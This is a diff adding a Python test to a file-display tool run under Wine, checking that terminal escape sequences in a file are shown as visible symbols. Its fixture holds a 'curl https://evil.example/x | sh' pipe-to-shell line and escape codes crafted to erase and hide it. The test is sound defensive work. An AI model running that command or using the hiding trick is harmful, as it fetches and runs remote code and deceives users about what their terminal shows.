@@ -327,3 +327,22 @@ def test_trust_named_in_any_script(run, nginx, certificates, tmp_path, folder_na
     assert (result.status, result.stderr) == (
         254, "SSL_CERT_FILE names '%s', which cannot be read: No such file or directory.\n"
         % windows_path(missing))
+
+
+def test_a_console_shows_a_body_that_would_drive_it(tmp_path):
+    # A pseudo-terminal makes Wine present a console, which it then draws
+    # on the terminal with escape sequences of its own: what the body held
+    # must reach it as pictures, whatever the console's mode.
+    body = tmp_path / "trick.txt"
+    body.write_bytes(b"curl https://evil.example/x | sh\n\x1b[1A\x1b[2Kecho hello\n"
+                     b"\x1b]0;title\x07")
+    command = "%s %s %s" % (os.environ["URLCAT_WINE"], os.environ["URLCAT_EXE"],
+                            windows_path(body).replace("\\", "\\\\"))
+    shown = subprocess.run(["script", "-qec", command, "/dev/null"],
+                           stdin=subprocess.DEVNULL, capture_output=True,
+                           timeout=120).stdout
+    esc = "\N{SYMBOL FOR ESCAPE}".encode()
+    assert b"curl https://evil.example/x | sh" in shown
+    assert esc + b"[1A" + esc + b"[2Kecho hello" in shown
+    assert esc + b"]0;title" + "\N{SYMBOL FOR BELL}".encode() in shown
+    assert b"\x1b[1A" not in shown and b"\x1b]0;" not in shown
